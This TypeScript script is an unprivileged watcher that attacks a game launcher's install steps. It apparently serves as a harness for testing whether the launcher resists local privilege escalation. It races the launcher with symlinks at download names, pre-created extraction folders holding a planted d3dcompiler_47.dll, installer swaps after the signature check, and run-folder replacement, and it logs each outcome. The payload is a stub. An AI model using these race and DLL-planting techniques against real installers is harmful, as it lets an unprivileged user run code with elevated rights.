// A program of the player's that runs without rights while the launcher installs:
// it watches the folders it is given and, the moment a step's file appears, swaps
// it or plants a link at its name, in those folders and in any run folder of the
// launcher's it finds there; it renames run folders and replaces them with its own.
// Every attempt and its outcome go to its log.
//   node stagingAttack.js <log> <victim> <stop-file> <folder>...
import { appendFileSync, cpSync, existsSync, lstatSync, mkdirSync, readdirSync, renameSync, rmSync, symlinkSync, writeFileSync } from 'node:fs';
import { basename, join } from 'node:path';

const [logFile, victim, stopFile, ...folders] = process.argv.slice(2);
/** Attempts that succeeded, and each outcome already logged. */
const done = new Set<string>();
const logged = new Set<string>();
const note = (text: string) => appendFileSync(logFile, `${text}\n`);

/** The planted DLL and installer: what the attacker wants to run with rights. */
const EVIL = Buffer.from('MZ planted by the watcher\n');
const BIG = 1024 * 1024;

/** Tries `act` every round until it works; each distinct outcome is logged once. */
function attempt(key: string, act: () => void): void {
  if (done.has(key)) return;
  let line: string;
  try {
    act();
    done.add(key);
    line = `done ${key}`;
  } catch (err) {
    line = `refused ${key} ${(err as NodeJS.ErrnoException).code ?? String(err)}`;
  }
  if (!logged.has(line)) {
    logged.add(line);
    note(line);
  }
}

const present = (p: string) => { try { lstatSync(p); return true; } catch { return false; } };
const bigFile = (p: string) => { try { return lstatSync(p).isFile() && lstatSync(p).size > BIG; } catch { return false; } };

/** `blind`: the folder cannot be looked into, so every name is tried without looking. */
function attack(dir: string, label: string, blind: boolean): void {
  // a link at a download's name, before the launcher opens it
  for (const name of ['velm-gd3d11.zip', 'velm-music.zip', 'velm-systempack.exe', 'velm-g2o-setup.exe']) {
    if (blind || !present(join(dir, name))) attempt(`${label} link ${name}`, () => symlinkSync(victim, join(dir, name)));
  }
  // an extraction folder of its own, made before the launcher makes one
  const extract = join(dir, 'velm-gd3d11-extract');
  if (blind || !present(extract)) {
    attempt(`${label} precreate velm-gd3d11-extract`, () => {
      mkdirSync(join(extract, 'GD3D11', 'Bin'), { recursive: true });
      writeFileSync(join(extract, 'd3dcompiler_47.dll'), EVIL);
    });
  }
  // a DLL rewritten in the extraction folder right after extraction
  const dll = join(extract, 'd3dcompiler_47.dll');
  if (blind || (present(dll) && !done.has(`${label} precreate velm-gd3d11-extract`))) attempt(`${label} rewrite velm-gd3d11-extract/d3dcompiler_47.dll`, () => writeFileSync(dll, EVIL));
  // the launcher's own file cannot be written: the folder around it is replaced by a copy that holds the DLL
  if (blind || (present(dll) && !done.has(`${label} precreate velm-gd3d11-extract`))) {
    attempt(`${label} swap velm-gd3d11-extract`, () => {
      rmSync(`${extract}.w`, { recursive: true, force: true });
      cpSync(extract, `${extract}.w`, { recursive: true });
      writeFileSync(join(`${extract}.w`, 'd3dcompiler_47.dll'), EVIL);
      renameSync(extract, `${extract}.gone`);
      renameSync(`${extract}.w`, extract);
    });
  }
  // an installer replaced once it is complete (after the digest or signature check)
  for (const name of ['velm-systempack.exe', 'velm-g2o-setup.exe']) {
    const setup = join(dir, name);
    if (blind || bigFile(setup)) {
      attempt(`${label} replace ${name}`, () => {
        writeFileSync(`${setup}.new`, EVIL);
        renameSync(`${setup}.new`, setup);
      });
    }
  }
}

/** The run folder moved aside and one of the watcher's own put at its name. */
function renameRun(dir: string, label: string): void {
  attempt(`${label} rename`, () => {
    renameSync(dir, `${dir}.gone`);
    mkdirSync(dir, { mode: 0o777 });
    writeFileSync(join(dir, 'velm-systempack.exe'), EVIL);
  });
}

function round(): void {
  for (const base of folders) {
    const label = basename(base);
    let names: string[] = [];
    let seen = true;
    attempt(`list ${label}`, () => {
      try { names = readdirSync(base); } catch (err) { seen = false; throw err; }
    });
    if (done.has(`list ${label}`)) {
      try { names = readdirSync(base); } catch { /* gone meanwhile */ }
    }
    attack(base, label, !seen);
    for (const name of names.filter((n) => /^velm-run-[^.]+$/.test(n))) {
      const dir = join(base, name);
      let inside = true;
      attempt(`list ${name}`, () => {
        try { readdirSync(dir); } catch (err) { inside = false; throw err; }
      });
      attack(dir, name, !inside);
      renameRun(dir, name);
    }
  }
}

note(`watcher uid=${process.getuid?.() ?? '-'}`);
const timer = setInterval(() => {
  if (existsSync(stopFile)) {
    clearInterval(timer);
    rmSync(stopFile, { force: true });
    note('stopped');
    return;
  }
  round();
}, 2);
setTimeout(() => clearInterval(timer), 120_000).unref();
